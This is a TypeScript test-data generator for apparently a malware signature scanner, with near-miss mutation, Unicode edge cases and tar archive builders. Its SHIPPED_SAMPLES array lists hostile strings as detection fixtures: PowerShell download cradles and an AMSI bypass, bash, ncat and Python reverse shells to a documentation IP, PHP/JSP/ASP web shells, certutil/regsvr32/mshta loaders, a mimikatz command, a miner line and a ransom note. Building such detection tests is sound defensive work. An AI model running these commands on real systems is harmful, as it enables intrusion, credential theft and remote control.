// Generated files for comparing the engine with its oracle and for the benchmarks: document- and
// source-like text with planted matches of the shipped rules, near-misses made from them, and the
// characters where case-insensitive matching is easy to get wrong. Deterministic for a seed.

/** One text that each shipped rule matches, in rule order. */
export const SHIPPED_SAMPLES: string[] = [
  'X5O!P%@AP[4\\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*',
  'IEX (New-Object Net.WebClient).DownloadString("http://198.51.100.7/a.ps1")',
  '[System.Convert]::FromBase64String($payload)',
  'reg add HKLM\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v updater',
  '<?php eval(base64_decode($_POST["z"])); ?>',
  '<?php system($_GET["cmd"]); ?>',
  '<?php @eval($_POST["pass"]);?>',
  '<%@ Page Language="Jscript"%><%eval(Request.Item["pass"],"unsafe");%>',
  'Runtime.getRuntime().exec(request.getParameter("cmd"));',
  '<% Execute(Request.Form("x")) %>',
  'powershell.exe -nop -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkA',
  '(New-Object System.Net.WebClient).DownloadFile("http://198.51.100.7/x.exe", "x.exe")',
  'Invoke-WebRequest -Uri http://198.51.100.7/s.ps1 -UseBasicParsing | iex',
  "[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils').GetField('amsiInitFailed','NonPublic,Static')",
  'Set x = CreateObject("MSXML2.XMLHTTP")\nx.Open "GET", u\nSet s = CreateObject("ADODB.Stream")\ns.SaveToFile "a.exe", 2',
  's.SaveToFile "a.exe", 2\nSet sh = CreateObject("WScript.Shell")\nsh.Run "a.exe"',
  'Sub AutoOpen()\n  Dim r\n  r = Shell("cmd /c calc", 1)\nEnd Sub',
  'certutil.exe -urlcache -split -f http://198.51.100.7/p.exe p.exe',
  'regsvr32 /s /n /u /i:http://198.51.100.7/file.sct scrobj.dll',
  'mshta vbscript:Execute("CreateObject(""WScript.Shell"").Run ""calc""")',
  'curl -fsSL http://198.51.100.7/install.sh | sudo bash',
  'mimikatz # sekurlsa::logonpasswords',
  'bash -i >& /dev/tcp/198.51.100.7/4444 0>&1',
  'ncat -v -e /bin/bash 198.51.100.7 4444',
  'import socket,subprocess,os\ns=socket.socket(socket.AF_INET,socket.SOCK_STREAM)\nos.dup2(s.fileno(),0)\np=subprocess.call(["/bin/sh","-i"])',
  'xmrig --url stratum+tcp://pool.example.org:3333 --user wallet',
  'All your important files have been encrypted! To decrypt them, send 0.5 bitcoin to the address below.',
];

/** Characters where case folding, white space, line ends and UTF-16 differ between engines. */
export const TRICKY = [
  'ſ',
  'K',
  'ß',
  'ẞ',
  'İ',
  'ı',
  'σ',
  'ς',
  'Σ',
  '\u00a0',
  '\u2028',
  '\u2029',
  '\r',
  '\r\n',
  '\t',
  '\v',
  '\ufeff',
  '😀',
  '\ufffd',
  'É',
  'é',
  'ǅ',
  'µ',
  'Μ',
];

/** Words of ordinary documents and source code. */
const ORDINARY = (
  'the of and to in is that for it as with was on be by this are from or have an at which not but all ' +
  'function return const let var if else while import export class public static void string int new ' +
  'report quarterly revenue meeting agenda project schedule review customer invoice total amount date ' +
  'Object System stream socket Request Execute eval exec files shell cmd'
).split(' ');

/** Ordinary words mixed with the vocabulary of the shipped rules, for near-misses. */
const WORDS = (
  'the of and to in is that for it as with was on be by this are from or have an at which not but all ' +
  'function return const let var if else while import export class public static void string int new ' +
  'report quarterly revenue meeting agenda project schedule review customer invoice total amount date ' +
  'Invoke Object System Net WebClient Download Shell Execute Request eval exec base64 stream socket ' +
  'encrypted files bitcoin decrypt powershell certutil regsvr32 mshta curl wget bash sh cmd'
).split(' ');

export type Rand = (n: number) => number;

export function randomOf(seed: number): Rand {
  let s = seed >>> 0 || 1;
  return (n: number) => {
    // xorshift32
    s ^= s << 13;
    s >>>= 0;
    s ^= s >>> 17;
    s ^= s << 5;
    s >>>= 0;
    return s % n;
  };
}

/** A line of prose or code; `ordinary` leaves out the shipped rules' vocabulary. */
export function textLine(rand: Rand, ordinary = false): string {
  const words = ordinary ? ORDINARY : WORDS;
  const n = 4 + rand(14);
  const parts: string[] = [];
  for (let i = 0; i < n; i++) {
    const w = words[rand(words.length)]!;
    parts.push(rand(9) === 0 ? w.toUpperCase() : rand(7) === 0 ? `${w}(${rand(100)})` : w);
  }
  const line = parts.join(rand(5) === 0 ? ', ' : ' ');
  return rand(4) === 0 ? `  ${line};` : `${line}.`;
}

/** A near-miss or a variant of a sample: letter case changed, a character dropped, doubled or replaced,
 * a line break or a tricky character inserted, or a piece cut out. Some still match; the oracle decides. */
export function mutate(sample: string, rand: Rand): string {
  const chars = [...sample];
  const at = rand(chars.length);
  switch (rand(8)) {
    case 0:
      return sample.toUpperCase();
    case 1:
      return sample.toLowerCase();
    case 2:
      chars.splice(at, 1);
      return chars.join('');
    case 3:
      chars.splice(at, 0, chars[at] ?? '');
      return chars.join('');
    case 4:
      chars.splice(at, 0, TRICKY[rand(TRICKY.length)]!);
      return chars.join('');
    case 5:
      chars.splice(at, 0, '\n');
      return chars.join('');
    case 6:
      chars[at] = TRICKY[rand(TRICKY.length)]!;
      return chars.join('');
    default:
      return chars.slice(0, at).join('') + ' ' + chars.slice(at + 1 + rand(8)).join('');
  }
}

/** A document- or source-like text of about `bytes` bytes, with `planted` texts placed among its lines. */
export function document(rand: Rand, bytes: number, planted: string[] = [], ordinary = false): string {
  const lines: string[] = [];
  let size = 0;
  while (size < bytes) {
    const line = textLine(rand, ordinary);
    lines.push(rand(40) === 0 ? line + TRICKY[rand(TRICKY.length)] : line);
    size += line.length + 1;
  }
  for (const p of planted) lines.splice(rand(lines.length + 1), 0, p);
  return lines.join(rand(10) === 0 ? '\r\n' : '\n');
}

const LETTERS = 'abcdefghijklmnopqrstuvwxyz';

/** An identifier-like token, as signatures name functions, hosts and commands. */
export function token(rand: Rand): string {
  let t = '';
  const n = 4 + rand(7);
  for (let i = 0; i < n; i++) t += LETTERS[rand(26)];
  return rand(3) === 0 ? t[0]!.toUpperCase() + t.slice(1) : t;
}

/** A rule pattern in one of the shapes of the shipped ones: literals, alternations, bounded gaps,
 * character classes and word boundaries. */
export function generatedPattern(rand: Rand): string {
  const t = () => token(rand);
  switch (rand(7)) {
    case 0:
      return `${t()}\\.${t()}\\(`;
    case 1:
      return `(?:${t()}|${t()}|${t()})\\s*\\(\\s*${t()}`;
    case 2:
      return `${t()}[\\s\\S]{0,${100 + rand(500)}}${t()}`;
    case 3:
      return `\\b${t()}(?:\\.exe)?\\s+.{0,${20 + rand(180)}}${t()}`;
    case 4:
      return `${t()}\\s+[-/]${t()}\\s+[A-Za-z0-9+/=]{${20 + rand(30)},}`;
    case 5:
      return `${t()}::(?:${t()}|${t()})`;
    default:
      return `${t()}\\+(?:tcp|ssl|tls)://${t()}`;
  }
}

/** A text that matches a generated pattern more often than chance: its tokens, in order, with gaps. */
export function nearPattern(pattern: string, rand: Rand): string {
  const tokens = pattern.match(/[A-Za-z]{4,}/g) ?? [];
  return tokens.map((w) => (rand(3) === 0 ? w.toUpperCase() : w)).join(rand(2) === 0 ? ' ' : '(');
}

/** About `bytes` of document- and source-like text, built once and sliced for many files. */
export function textPool(rand: Rand, bytes: number): Buffer {
  const parts: string[] = [];
  let size = 0;
  while (size < bytes) {
    const chunk = document(rand, 64 * 1024, [], true);
    parts.push(chunk);
    size += chunk.length;
  }
  return Buffer.from(parts.join('\n')).subarray(0, bytes);
}

/** A tar archive (ustar) of the given members, as the benchmarks and tests build their samples. */
export function tarArchive(members: Array<[string, string | Uint8Array]>): Buffer {
  const blocks: Buffer[] = [];
  for (const [name, data] of members) {
    const body = Buffer.from(data);
    const h = Buffer.alloc(512);
    h.write(name, 0);
    h.write('0000644\0', 100);
    h.write(body.length.toString(8).padStart(11, '0') + '\0', 124);
    h.write('        ', 148);
    h.write('0', 156);
    h.write('ustar\u000000', 257);
    let sum = 0;
    for (const b of h) sum += b;
    h.write(sum.toString(8).padStart(6, '0') + '\0 ', 148);
    blocks.push(h, body, Buffer.alloc((512 - (body.length % 512)) % 512));
  }
  blocks.push(Buffer.alloc(1024));
  return Buffer.concat(blocks);
}
